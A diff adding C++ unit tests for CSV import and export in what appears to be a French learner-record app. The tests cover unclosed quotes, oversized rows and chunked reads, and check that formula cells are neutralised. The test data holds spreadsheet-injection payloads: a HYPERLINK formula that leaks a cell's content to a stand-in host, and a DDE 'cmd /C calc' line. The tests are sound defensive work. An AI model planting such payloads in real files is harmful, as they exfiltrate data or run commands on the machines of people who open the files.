@@ -214,13 +214,109 @@ TEST(RecordCsv, BadRowsAreRefusedWithTheirLineAndGoodRowsKept) {
   EXPECT_EQ(items[0].shownMs, -1);
 
   // A file that is not ours at all is refused whole.
-  for (const std::string& bad : {std::string("nom;prénom\r\na;b\r\n"), header + "\"jamais fermé;1\r\n",
+  for (const std::string& bad : {std::string("nom;prénom\r\na;b\r\n"), std::string("\"jamais fermé;1\r\n"),
                                  std::string()}) {
     ImportReport none = recordImportCsv(r, bad);
     EXPECT_FALSE(none.readable);
     EXPECT_FALSE(none.problem.empty());
   }
+  // A quote never closed: what comes before it is kept, the rest is not read and said so.
+  ImportReport cut = recordImportCsv(r, olderHeader + "Tom;t9;2026-12-13T14:05:09;lecture flash;2000;2;logatomes;1;a;900;1;\r\n" +
+                                            "Tom;t9;2026-12-13T14:05:09;lecture flash;2000;2;logatomes;2;\"b;900;1;\r\n" +
+                                            "Tom;t9;2026-12-13T14:05:09;lecture flash;2000;2;logatomes;3;c;900;1;\r\n");
+  EXPECT_TRUE(cut.readable);
+  EXPECT_EQ(cut.itemsAdded, 1);
+  EXPECT_EQ(cut.problem, "ligne 3 : guillemet jamais fermé ; la suite du fichier n'est pas lue");
   recordClose(r);
+}
+
+// Cells a spreadsheet would run as formulas go out behind an apostrophe and come
+// back exactly; the numeric columns stay bare numbers.
+TEST(RecordCsv, FormulaCellsAreGuardedAndComeBackExactly) {
+  TempFolder dir;
+  Record a, b;
+  recordOpen(a, dir.file("a.sqlite"));
+  recordOpen(b, dir.file("b.sqlite"));
+  const std::string name = "=HYPERLINK(\"http://exemple.invalid/?\"&A1;\"y\")";
+  const std::string texts[] = {"+cmd|' /C calc'!A0", "@SUM(1)", "-2+3", "\tonglet", "\rretour", "'=déjà gardé",
+                               "'", "''", "l'ami", "=", "chat"};
+  long long learner = recordAddLearner(a, name);
+  SeriesSetup setup;
+  setup.fromList = true;
+  setup.listName = "@liste.txt";
+  long long s = recordBeginSeries(a, learner, setup);
+  int n = 0;
+  for (const std::string& text : texts) recordWriteItem(a, s, RecordItem{++n, text, "", 1000 + n, n % 2 == 0, 0, 0, -1});
+  std::string csv = exportAll(a);
+  EXPECT_NE(csv.find("\"'=HYPERLINK(\"\"http://exemple.invalid/?\"\"&A1;\"\"y\"\")\";"), std::string::npos) << csv;
+  EXPECT_NE(csv.find(";'-2+3;1003;0;;"), std::string::npos) << csv;
+  CsvReader reader;
+  reader.pending = csv;
+  CsvRow row;
+  ASSERT_EQ(csvNextRow(reader, row), CSV_ROW);  // the header
+  int rows = 0;
+  while (csvNextRow(reader, row) == CSV_ROW) {
+    rows++;
+    for (const std::string& field : row.fields)
+      EXPECT_TRUE(field.empty() || std::string_view("=+-@\t\r").find(field[0]) == std::string_view::npos) << field;
+    EXPECT_EQ(row.fields[9], std::to_string(1000 + rows));
+  }
+  EXPECT_EQ(rows, n);
+
+  ImportReport report = recordImportCsv(b, csv);
+  ASSERT_TRUE(report.readable) << report.problem;
+  EXPECT_TRUE(report.refused.empty()) << report.refused[0];
+  std::vector<RecordSeries> back = recordSeriesOf(b, recordFindLearner(b, name));
+  ASSERT_EQ(back.size(), 1u);
+  EXPECT_EQ(back[0].setup.listName, "@liste.txt");
+  std::vector<RecordItem> items = recordItemsOf(b, back[0].id);
+  ASSERT_EQ(items.size(), std::size(texts));
+  for (size_t i = 0; i < items.size(); i++) EXPECT_EQ(items[i].text, texts[i]);
+  EXPECT_EQ(exportAll(b), csv);
+  // A cell typed by hand that only starts with an apostrophe keeps it.
+  EXPECT_EQ(csvUnguarded("'bonjour"), "'bonjour");
+  EXPECT_EQ(csvUnguarded("''"), "'");
+  recordClose(a);
+  recordClose(b);
+}
+
+// The same rows whatever size the file's reads have, a row over 64 KiB skipped
+// whole with its quotes and line breaks, and the line numbers right after it.
+TEST(RecordCsv, TheReaderGivesTheSameRowsWhateverTheReadSize) {
+  const std::string input = std::string("\xEF\xBB\xBF") + "a;\"b;\"\"c\"\"\"\r\n" + "\r\n" +
+                            "\"deux\nlignes\";x\"y\"z\r\n" + "\"" + std::string(csvMaxRowBytes, 'x') + "\n\";fin\r\n" +
+                            "après;1\n" + "cr\rseul;";
+  struct Expected {
+    CsvRead read;
+    long long line;
+    std::vector<std::string> fields;
+  };
+  const std::vector<Expected> expected = {{CSV_ROW, 1, {"a", "b;\"c\""}},
+                                          {CSV_ROW, 3, {"deux\nlignes", "x\"y\"z"}},
+                                          {CSV_TOO_LONG, 5, {}},
+                                          {CSV_ROW, 7, {"après", "1"}},
+                                          {CSV_ROW, 8, {"cr\rseul", ""}},
+                                          {CSV_END, 8, {}}};
+  for (size_t chunk : {0, 1, 2, 3, 7, 65536}) {
+    CsvReader reader;
+    FILE* file = nullptr;
+    if (chunk == 0) {
+      reader.pending = input;
+    } else {
+      file = fmemopen((void*)input.data(), input.size(), "rb");
+      reader.in = file;
+      reader.chunkBytes = chunk;
+    }
+    CsvRow row;
+    for (const Expected& e : expected) {
+      CsvRead got = csvNextRow(reader, row);
+      EXPECT_EQ(got, e.read) << "reads of " << chunk << ", line " << e.line;
+      if (got == CSV_END) break;
+      EXPECT_EQ(row.line, e.line) << "reads of " << chunk;
+      EXPECT_EQ(row.fields, e.fields) << "reads of " << chunk << ", line " << e.line;
+    }
+    if (file) fclose(file);
+  }
 }
 
 }  // namespace
